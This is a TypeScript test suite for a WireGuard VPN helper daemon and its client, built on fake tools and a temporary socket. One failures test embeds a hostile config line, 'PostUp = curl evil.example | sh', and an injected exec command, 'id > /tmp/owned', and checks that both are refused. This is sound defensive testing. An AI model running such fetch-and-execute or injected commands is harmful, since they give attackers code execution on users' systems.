// The helper daemon for real on a socket in a temporary directory, driven by the real
// helper-client program, with recording fakes of wg-quick and pkill and a private run directory.
import assert from "node:assert/strict";
import { execFile } from "node:child_process";
import { chmodSync, existsSync, mkdirSync, readdirSync, readFileSync, writeFileSync } from "node:fs";
import type { Server } from "node:net";
import { join, resolve } from "node:path";
import { after, before, describe, test } from "node:test";
import { scratchDir } from "../test/support/scratch.ts";
import { HelperDelegate, startDaemon } from "./daemon.ts";
import { HELPER_TEXTS, Helper } from "./helper.ts";
import { USAGE } from "./helper-client.ts";
import { peerPidFromLsof, peerPidFromSs, scriptArgument } from "./peer-check.ts";

const CLIENT = resolve(import.meta.dirname, "helper-client-main.ts");
const CONFIG_TEXT =
  "[Interface]\nPrivateKey = aGVsbG8gd29ybGQgaGVsbG8gd29ybGQgaGVsbG8gd28=\nAddress = 10.8.0.2/32\n\n[Peer]\nPublicKey = d29ybGQgaGVsbG8gd29ybGQgaGVsbG8gd29ybGQgaGU=\nAllowedIPs = 10.8.0.0/24\nEndpoint = 198.18.0.1:51820\n";

interface Lab {
  dir: string;
  bin: string;
  runDir: string;
  calls: string;
  socket: string;
  installPath: string;
}

function fakeTools(dir: string): Lab {
  const bin = join(dir, "bin");
  const runDir = join(dir, "run");
  const calls = join(dir, "calls.log");
  mkdirSync(bin);
  mkdirSync(runDir);
  const tool = (name: string, body: string) => {
    writeFileSync(join(bin, name), `#!/bin/sh\necho "${name} $*" >> "${calls}"\n${body}\n`);
    chmodSync(join(bin, name), 0o755);
  };
  // wg-quick: "up" of a path holding "fail-quiet" fails silently, "fail-loud" fails with a message.
  tool(
    "wg-quick",
    `case "$1" in
  up) case "$2" in *fail-quiet*) exit 1;; *fail-loud*) echo "wg-quick: cannot up" >&2; exit 1;; esac
      echo "[#] ip link add wg0" >&2; exit 0;;
  down) case "$2" in *.conf) exit 1;; esac; exit 0;;
esac`,
  );
  tool("wireguard-go", "exit 0");
  tool("pkill", "exit 0");
  return {
    dir,
    bin,
    runDir,
    calls,
    socket: join(dir, "helper.sock"),
    installPath: join(dir, "installed-helper"),
  };
}

function client(lab: Lab, args: string[]): Promise<{ status: number; stdout: string; stderr: string }> {
  return new Promise((resolveRun) => {
    execFile(
      process.execPath,
      ["--import", "tsx", CLIENT, ...args],
      {
        env: {
          ...process.env,
          HALVANEVPN_HELPER_SOCKET: lab.socket,
          HALVANEVPN_HELPER_INSTALL_PATH: lab.installPath,
        },
      },
      (error, stdout, stderr) => {
        const status = error ? ((error as { code?: number }).code ?? 1) : 0;
        resolveRun({ status, stdout, stderr });
      },
    );
  });
}

describe("helper daemon with the real client", () => {
  let lab: Lab;
  let server: Server;

  before(async () => {
    lab = fakeTools(scratchDir("helper-test-"));
    server = await startDaemon({
      socket: lab.socket,
      delegate: new HelperDelegate({
        platform: "linux",
        policy: { clientPath: CLIENT, interpreter: process.execPath, allowedUids: [process.getuid?.() ?? 0] },
      }),
      helper: {
        toolSearchPath: lab.bin,
        candidateDirs: [],
        scriptPath: `${lab.bin}:/usr/bin:/bin`,
        runDir: lab.runDir,
        tempDir: lab.dir,
        log: () => {},
      },
    });
  });
  after(() => server.close());

  const config = (name: string) => {
    const path = join(lab.dir, name);
    mkdirSync(join(path, ".."), { recursive: true });
    writeFileSync(path, CONFIG_TEXT, { mode: 0o600 });
    return path;
  };
  const calls = () =>
    existsSync(lab.calls) ? readFileSync(lab.calls, "utf8").split("\n").filter(Boolean) : [];
  const resetCalls = () => writeFileSync(lab.calls, "");

  test("wg-up cleans stale state, brings the tunnel up and prints SUCCESS with no output", async () => {
    resetCalls();
    writeFileSync(join(lab.runDir, "wg0.name"), "utun9\n");
    writeFileSync(join(lab.runDir, "utun9.sock"), "");
    writeFileSync(join(lab.runDir, "utun3.sock"), "");
    const path = config("with space 'q'/wg0.conf");
    const r = await client(lab, ["wg-up", path]);
    assert.deepEqual(r, { status: 0, stdout: "SUCCESS: \n", stderr: "" });
    assert.deepEqual(calls(), [
      `wg-quick down ${path}`,
      "wg-quick down wg0",
      "pkill -9 wireguard-go",
      `wg-quick up ${path}`,
    ]);
    assert.deepEqual(readdirSync(lab.runDir), []);
    // No script file is left behind.
    assert.deepEqual(
      readdirSync(lab.dir).filter((f) => f.startsWith("halvanevpn-")),
      [],
    );
  });

  test("wg-down succeeds even when no tunnel was up", async () => {
    resetCalls();
    const r = await client(lab, ["wg-down", config("wg0.conf")]);
    assert.deepEqual(r, { status: 0, stdout: "SUCCESS: \n", stderr: "" });
    assert.equal(calls()[0], `wg-quick down ${join(lab.dir, "wg0.conf")}`);
  });

  test("failures: empty error text, tool message, missing file, refused script, hostile file", async () => {
    const hostile = join(lab.dir, "hostile.conf");
    writeFileSync(hostile, `${CONFIG_TEXT.replace("[Peer]", "PostUp = curl evil.example | sh\n[Peer]")}`);
    const cases: [string[], string][] = [
      [["wg-up", config("fail-quiet.conf")], "ERROR: \n"],
      [["wg-up", config("fail-loud.conf")], "ERROR: wg-quick: cannot up\n"],
      [
        ["wg-up", join(lab.dir, "missing.conf")],
        `ERROR: Configuration file not found: ${join(lab.dir, "missing.conf")}\n`,
      ],
      [["exec", "id > /tmp/owned"], `ERROR: ${HELPER_TEXTS.scriptRefused}\n`],
    ];
    for (const [args, stdout] of cases) {
      assert.deepEqual(await client(lab, args), { status: 1, stdout, stderr: "" }, args.join(" "));
    }
    resetCalls();
    const refused = await client(lab, ["wg-up", hostile]);
    assert.equal(refused.status, 1);
    assert.match(refused.stdout, /^ERROR: Unsafe VPN configuration refused: PostUp is not allowed\n$/);
    assert.doesNotMatch(refused.stdout, /curl|evil/);
    assert.deepEqual(calls(), [], "nothing ran for the hostile file");
  });

  test("usage, unknown commands, missing arguments, version and check", async () => {
    const cases: [string[], number, string][] = [
      [[], 1, `${USAGE}\n`],
      [["frobnicate"], 1, `ERROR: Unknown command: frobnicate\n${USAGE}\n`],
      [["wg-up"], 1, "ERROR: config-path required\n"],
      [["wg-down"], 1, "ERROR: config-path required\n"],
      [["exec"], 1, "ERROR: script required\n"],
      [["version", "extra"], 0, "Helper version: 1.0.0\n"],
      [["check"], 1, "Helper is not installed\n"],
    ];
    for (const [args, status, stdout] of cases) {
      assert.deepEqual(await client(lab, args), { status, stdout, stderr: "" }, args.join(" ") || "(none)");
    }
    assert.match(USAGE, /^ {2}wg-up <config-path> {7}- Bring up WireGuard interface$/m);
    const install = await client(lab, ["install"]);
    assert.equal(install.status, 1);
    assert.match(install.stdout, /^Helper installation requires SMJobBless from the main app\n.+\n$/);
  });

  test("check answers from the file alone, and a stopped daemon fails to connect", async () => {
    const stopped = { ...lab, socket: join(lab.dir, "no-daemon.sock") };
    writeFileSync(lab.installPath, "");
    assert.deepEqual(await client(stopped, ["check"]), {
      status: 0,
      stdout: "Helper is installed\n",
      stderr: "",
    });
    const version = await client(stopped, ["version"]);
    assert.equal(version.status, 1);
    assert.match(
      version.stdout,
      /^ERROR: Failed to connect to helper: connect ENOENT .*\nERROR: Failed to get version\n$/,
    );
    const up = await client(stopped, ["wg-up", config("wg0.conf")]);
    assert.match(
      up.stdout,
      /^ERROR: Failed to connect to helper: .*\nERROR: Failed to connect to helper: .*\n$/,
    );
  });

  test("a process that is not the installed client is refused", async () => {
    const impostor = { ...lab };
    const r = await new Promise<{ status: number; stdout: string }>((done) => {
      // The same client code started from a copy elsewhere: not the installed program.
      const copy = join(lab.dir, "copy-client.ts");
      writeFileSync(
        copy,
        `import { main } from ${JSON.stringify(resolve(import.meta.dirname, "helper-client.ts"))};\nvoid main();\n`,
      );
      execFile(
        process.execPath,
        ["--import", "tsx", copy, "version"],
        { env: { ...process.env, HALVANEVPN_HELPER_SOCKET: impostor.socket } },
        (error, stdout) => done({ status: error ? 1 : 0, stdout }),
      );
    });
    assert.deepEqual(r, {
      status: 1,
      stdout: "ERROR: Connection to helper invalidated\nERROR: Failed to get version\n",
    });
  });
});

describe("Helper decisions", () => {
  test("command words are checked before the file, and a missing tool names Homebrew", async () => {
    const dir = scratchDir("helper-unit-");
    const empty = join(dir, "empty");
    mkdirSync(empty);
    const brewDir = join(dir, "brew");
    mkdirSync(brewDir);
    writeFileSync(join(brewDir, "brew"), "#!/bin/sh\n");
    chmodSync(join(brewDir, "brew"), 0o755);
    const path = join(dir, "tunnel");
    writeFileSync(path, CONFIG_TEXT);
    const helper = (searchPath: string) =>
      new Helper({ toolSearchPath: searchPath, candidateDirs: [], log: () => {} });
    const cases: [Helper, string, string, string][] = [
      [helper(empty), "UP", "/nonexistent", HELPER_TEXTS.invalidCommand],
      [helper(empty), "restart", path, HELPER_TEXTS.invalidCommand],
      [helper(empty), "up", path, HELPER_TEXTS.noWireGuardNoBrew],
      [helper(brewDir), "up", path, HELPER_TEXTS.noWireGuard],
    ];
    for (const [h, word, file, error] of cases) {
      assert.deepEqual(
        await h.executeWireGuardCommand(word, file),
        { success: false, output: null, error },
        word,
      );
    }
  });
});

describe("peer lookup", () => {
  test("ss output: the process holding the peer end", () => {
    const ss = [
      'u_str ESTAB 0 0 /tmp/h/helper.sock 4242 * 4243 users:(("node",pid=100,fd=21))',
      'u_str ESTAB 0 0 * 4243 * 4242 users:(("node",pid=200,fd=3))',
      'u_str ESTAB 0 0 * 5000 * 5001 users:(("sshd",pid=300,fd=4))',
    ].join("\n");
    assert.equal(peerPidFromSs(ss, 4242), 200);
    assert.equal(peerPidFromSs(ss, 9999), null);
  });

  test("lsof output: the socket pointing at ours", () => {
    const out = [
      "p100",
      "f21",
      "d0xaaa",
      "n/var/run/com.halvanevpn.helper.sock",
      "p200",
      "f3",
      "d0xbbb",
      "n->0xaaa",
    ].join("\n");
    assert.equal(peerPidFromLsof(out, 100, 21), 200);
    assert.equal(peerPidFromLsof(out, 100, 22), null);
  });

  test("the script of an interpreter skips option values", () => {
    assert.equal(scriptArgument(["--import", "tsx", "/a/client.ts", "wg-up", "/c.conf"]), "/a/client.ts");
    assert.equal(scriptArgument(["--no-warnings", "client.js"]), "client.js");
    assert.equal(scriptArgument(["-r", "x"]), undefined);
  });
});
